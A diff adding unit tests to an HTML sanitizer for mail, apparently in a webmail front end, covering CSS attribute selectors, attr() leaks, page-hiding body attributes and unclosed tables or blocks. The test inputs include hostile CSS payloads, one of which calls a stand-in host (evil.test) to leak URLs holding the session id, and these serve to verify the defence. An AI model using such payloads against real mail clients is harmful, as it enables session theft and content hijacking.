@@ -94,7 +94,7 @@ TEST(HtmlSanitizeHostile, FormSubmissionAttributesRemoved) {
 
 // Selectors that match on attribute values would let a style read the
 // front end's URLs (the session id among them) character by character;
-// without their '[' they leave their rule invalid.
+// without their '[' they leave their rule invalid.  attr() goes as well.
 TEST(HtmlSanitizeHostile, AttributeValueSelectorsNeutralised) {
     const Case cases[] = {
         {"<style>img[src^=\"/cgi-bin/x?rssid=a\"]{background:url(http://evil.test/a)}</style>",
@@ -104,7 +104,10 @@ TEST(HtmlSanitizeHostile, AttributeValueSelectorsNeutralised) {
          "<style>xsrc$=png],xclass~=a],xlang|=en],xdata-x=y]{}</style>"},
         {"<style>img[src/**/^=x]{}</style>", "<style>imgxsrc/**/^=x]{}</style>"},
         {"<style>img\\5b src^=x]{}</style>", "<style>imgxxx src^=x]{}</style>"},
-        {"<div style=\"color:red;[src^=x]{}\">", "<div style=\"color:red;xsrc^=x]{}\">"},
+        {"<div style=\"color:red;[src^=x]{}\"></div>", "<div style=\"color:red;xsrc^=x]{}\"></div>"},
+        // nor does attr() show a value as text (for a font per character)
+        {"<style>td::after{content:attr(background)}</style>", "<style>td::after{content:xxxxxbackground)}</style>"},
+        {"<p style=\"--x:A\\74tr(src url)\">", "<p style=\"--x:xxxxxxxsrc url)\">"},
         // selectors on the presence of an attribute stay
         {"<style>a[href]{color:red} td[align] {margin:0}</style>", nullptr},
     };
@@ -134,6 +137,50 @@ TEST(HtmlSanitizeHostile, NothingLeftOpenAtTheEnd) {
         {"<a href=x>1</a><a href=y>2", "<a" REL " href=x>1</a><a" REL " href=y>2</a>"},
         {"<a href=x>1<a href=y>2", "<a" REL " href=x>1<a" REL " href=y>2</a>"},
         {"<TEXTAREA >x</textarea ><select>y</SELECT>", nullptr},
+        // a browser gives the attributes of a mail's HTML and BODY tags to
+        // the page's own elements: none that hides the page stays
+        {"<p>hi<body hidden>", "<p>hi<body xxxxxx>"},
+        {"<html style=\"display:none\" inert><BODY\nSTYLE=visibility:hidden bgcolor=#fff>",
+         "<html xxxxx=\"display:none\" xxxxx><BODY\nxxxxx=visibility:hidden bgcolor=#fff>"},
+        {"<bodyx hidden><htmlx style=\"color:red\">", nullptr},
+    };
+    ExpectAll(std::begin(cases), std::end(cases));
+}
+
+// Inside a table's cell or caption, and inside a MARQUEE, a browser passes
+// over the page's end tags for its own blocks, and the page's "</div>"
+// ends the mail's innermost DIV: the page after the mail would land in the
+// mail's (hidden) cell or block.  The tables and blocks a mail leaves open
+// are closed at its end, and so is what a table kept from being closed.
+TEST(HtmlSanitizeHostile, TablesAndBlocksLeftOpenClosedAtTheEnd) {
+    const Case cases[] = {
+        {"<table hidden><tr><td>x", "<table hidden><tr><td>x</table>"},
+        {"<table><caption hidden>x", "<table><caption hidden>x</table>"},
+        {"<table><tr><td><b>x", "<table><tr><td><b>x</b></table>"},
+        {"<table><tr><td><table hidden><tr><td>x</table>", "<table><tr><td><table hidden><tr><td>x</table></table>"},
+        // a table started outside any cell takes the place of the one before
+        {"<table><table hidden><tr><td>x", "<table><table hidden><tr><td>x</table>"},
+        {"<table><tr><td>1</td><table hidden><tr><td>x", "<table><tr><td>1</td><table hidden><tr><td>x</table>"},
+        // an end tag inside a table does not reach what was opened before it
+        {"<b hidden><table><tr><td></b>x", "<b hidden><table><tr><td></b>x</table></b>"},
+        {"<b hidden><marquee></b>x", "<b hidden><marquee></b>x</marquee></b>"},
+        {"<marquee style=\"display:none\">x", "<marquee style=\"display:none\">x</marquee>"},
+        // ... nor does "</table>" inside a template
+        {"<table><tr><td><template></table>x", "<table><tr><td><template></table>x</template></table>"},
+        // a formatting element set aside by the table comes back after it
+        {"<table><b hidden></table>x", "<table><b hidden></table>x</b>"},
+        {"<noscript><table hidden><tr><td>x</noscript>", "<noscript><table hidden><tr><td>x</table></noscript>"},
+        // the page's "</div>" would end the mail's innermost DIV, not its own
+        {"<div hidden><div>x", "<div hidden><div>x</div></div>"},
+        {"<center hidden><div>x", "<center hidden><div>x</div></center>"},
+        {"<div hidden><b><ul><li>x</div>y", "<div hidden><b><ul><li>x</div>y</b>"},
+        {"<div hidden><table><tr><td><div>x</td></tr></table>", "<div hidden><table><tr><td><div>x</td></tr></table></div>"},
+        {"<div hidden><select><option></div>x", "<div hidden><select><option></div>x</select></div>"},
+        // closed, or never opened: nothing is added
+        {"<table><tr><td>x</table></table>after", nullptr},
+        {"</table><table><tr><td><table></table>x</td></tr></table>", nullptr},
+        {"<table><template><table></template></table>", nullptr},
+        {"<blockquote><div>a<div>b</blockquote><div>c</div>", nullptr},
     };
     ExpectAll(std::begin(cases), std::end(cases));
 }
